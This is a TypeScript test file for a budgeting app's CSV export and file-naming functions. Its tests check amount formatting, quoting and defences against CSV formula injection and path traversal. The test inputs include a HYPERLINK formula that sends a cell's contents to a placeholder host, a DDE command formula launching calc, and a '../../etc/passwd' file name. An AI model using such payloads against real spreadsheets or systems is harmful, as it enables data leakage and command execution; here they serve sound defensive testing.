import Papa from 'papaparse';

import { aMovement } from '../../../test/movements';
import { EntryMethod, TransactionType } from '../../models/enums';
import type { TransactionModel } from '../../models/transaction_model';
import { formatMoney } from '../../core/format';
import { computeStats } from '../stats/stats_figures';
import { CSV_HEADER, movementsCsv, movementsFileName } from './movements_csv';

const BOM = '\uFEFF';

/** The rows a spreadsheet reads from the file: BOM off, ";" between cells. */
function readBack(csv: string): string[][] {
  // Asserted before the cut, because slice would drop the first character whatever it was.
  expect(csv.startsWith(BOM)).toBe(true);
  // The file ends in CRLF, which would otherwise be parsed as one more row holding a single empty
  // cell and upset the row counts.
  const parsed = Papa.parse<string[]>(csv.slice(BOM.length), { delimiter: ';', skipEmptyLines: true });
  expect(parsed.errors).toEqual([]);
  return parsed.data;
}

/** The one data row of a file of one movement. */
function rowOf(movement: TransactionModel, names: ReadonlyMap<string, string> | null = null): string[] {
  const rows = readBack(movementsCsv([movement], names));
  // Header plus one row. A line break left unquoted inside a cell would split the row and raise
  // this count.
  expect(rows).toHaveLength(2);
  return rows[1] ?? [];
}

const members = new Map([
  ['user-1', 'Ana'],
  ['user-2', 'Bruno'],
]);

describe('movementsCsv', () => {
  it('writes a header and one row per movement, in the order given', () => {
    const csv = movementsCsv(
      [
        aMovement({
          dateMs: new Date(2026, 11, 5, 14, 30).getTime(),
          amount: 12.5,
          category: 'Comida',
          description: 'Menú del día',
          entryMethod: EntryMethod.voice,
        }),
        aMovement({
          dateMs: new Date(2026, 0, 2, 9, 5).getTime(),
          type: TransactionType.income,
          amount: 1500,
          category: 'Ahorros',
          description: 'Nómina',
          entryMethod: EntryMethod.receipt,
          contributorUid: 'user-2',
        }),
      ],
      members,
    );
    expect(csv).toBe(
      `${BOM}Fecha;Tipo;Cantidad;Categoría;Descripción;Registrado por;Método;Aportado por\r\n` +
        '2026-12-05 14:30;Gasto;-12,50;Comida;Menú del día;Ana;por voz;\r\n' +
        '2026-01-02 09:05;Ingreso;1500,00;Ahorros;Nómina;Ana;desde ticket;Bruno\r\n',
    );
  });

  it('writes only the header for no movements', () => {
    expect(readBack(movementsCsv([], null))).toEqual([[...CSV_HEADER]]);
  });

  it.each<[TransactionType, number, string]>([
    [TransactionType.expense, 0.1 + 0.2, '-0,30'],
    [TransactionType.expense, 1234567.891, '-1234567,89'],
    [TransactionType.expense, 1e12, '-1000000000000,00'],
    [TransactionType.expense, 5, '-5,00'],
    [TransactionType.expense, 0.001, '0,00'],
    [TransactionType.income, 5, '5,00'],
    [TransactionType.income, 0.1 + 0.2, '0,30'],
  ])('writes the amount of an %s of %d as %j, a number to the spreadsheet', (type, amount, cell) => {
    const csv = movementsCsv([aMovement({ type, amount })], null);
    expect(rowOf(aMovement({ type, amount }))[2]).toBe(cell);
    expect(csv).toContain(`;${cell};`);
  });

  it('has a "Cantidad" column that adds up to the account\'s net, in cents', () => {
    const movements = [
      aMovement({ type: TransactionType.income, amount: 1500 }),
      aMovement({ amount: 1.01 }),
      aMovement({ amount: 12.35 }),
      aMovement({ type: TransactionType.income, amount: 0.01 }),
      aMovement({ amount: 2.68 }),
      aMovement({ amount: 1.14 }),
    ];
    const cents = readBack(movementsCsv(movements, null))
      .slice(1)
      .map((row) => Math.round(Number((row[2] ?? '').replace(',', '.')) * 100));
    const net = computeStats(movements, new Date()).net;
    expect(cents.reduce((sum, cell) => sum + cell, 0)).toBe(Math.round(net * 100));
    expect(formatMoney(net, 'EUR')).toBe('1.482,83\u00A0€');
  });

  it('quotes a description holding the separator, line breaks and quotes, and reads back the same', () => {
    const description = 'Cena; "la de siempre"\ncon postre\r\ny café';
    const csv = movementsCsv([aMovement({ description })], null);
    // Quotes inside a quoted cell are doubled, while the separator and both kinds of line break
    // stay as they are.
    expect(csv).toContain('"Cena; ""la de siempre""\ncon postre\r\ny café"');
    expect(rowOf(aMovement({ description }))[4]).toBe(description);
  });

  // Each value starts with a character of FORMULA_START. The last one has a second line: a pattern
  // ending in ".*$" would miss it, because the dot doesn't match a line break.
  it.each([
    '=HYPERLINK("http://example.com/x?"&A1;"Pulsa")',
    '+34 600 000 000',
    '-5 de descuento',
    '@SUM(A1:A2)',
    '\t=1+1',
    '\r=1+1',
    '=1+1\nsegunda línea',
  ])('keeps the formula-looking description %j as quoted text behind an apostrophe', (description) => {
    const csv = movementsCsv([aMovement({ description })], null);
    const cell = rowOf(aMovement({ description }))[4];
    // The apostrophe is part of the cell, so it survives the parsing, unlike the quotes around it.
    expect(cell).toBe(`'${description}`);
    expect(csv).toContain(`;"'${description.replace(/"/g, '""')}";`);
  });

  it('neutralises formulas in every text cell, not only the description', () => {
    const row = rowOf(aMovement({ category: '=cmd|"/c calc"!A1', createdByName: '@Ana', description: 'ok' }));
    // Indexes 3, 5 and 4 are the category, the author and the description. "ok" gains no
    // apostrophe, so the prefix depends on how a cell starts.
    expect(row[3]).toBe(`'=cmd|"/c calc"!A1`);
    expect(row[5]).toBe(`'@Ana`);
    expect(row[4]).toBe('ok');
  });

  // An empty map still means a shared account, whereas null means a private one and leaves the
  // cell empty even with a contributorUid.
  it.each<[string, Partial<TransactionModel>, ReadonlyMap<string, string> | null, string]>([
    ['a shared income, by the member credited', { contributorUid: 'user-2' }, members, 'Bruno'],
    ['a shared income credited to its author who left', { contributorUid: 'user-1' }, new Map(), 'Ana'],
    ['a shared income credited to someone who left', { contributorUid: 'gone' }, members, 'Antiguo miembro'],
    ['a shared income credited to nobody', {}, members, ''],
    ['a private income', { contributorUid: 'user-1' }, null, ''],
  ])('credits %s', (_, fields, names, credited) => {
    expect(rowOf(aMovement({ type: TransactionType.income, ...fields }), names)[7]).toBe(credited);
  });

  it('credits no expense, whatever it names', () => {
    expect(rowOf(aMovement({ contributorUid: 'user-2' }), members)[7]).toBe('');
  });

  it('leaves the author empty for a movement stored without one', () => {
    expect(rowOf(aMovement({ createdByName: undefined }))[5]).toBe('');
  });
});

describe('movementsFileName', () => {
  // "ñ" decomposes into "n" and a combining mark that is dropped. "../../etc/passwd" folds to
  // "-etc-passwd" and loses its outer dash. Names with nothing left become "cuenta".
  it.each([
    ['Piso', 'movimientos-piso-2026-12-05.csv'],
    ['Año en París', 'movimientos-ano-en-paris-2026-12-05.csv'],
    ['../../etc/passwd', 'movimientos-etc-passwd-2026-12-05.csv'],
    ['   ', 'movimientos-cuenta-2026-12-05.csv'],
    ['💶💶', 'movimientos-cuenta-2026-12-05.csv'],
    ['x'.repeat(60), `movimientos-${'x'.repeat(40)}-2026-12-05.csv`],
  ])('names the file of %j %j', (name, file) => {
    // One minute before local midnight: a date taken in UTC would already be the next day west of
    // Greenwich.
    expect(movementsFileName(name, new Date(2026, 11, 5, 23, 59))).toBe(file);
  });
});
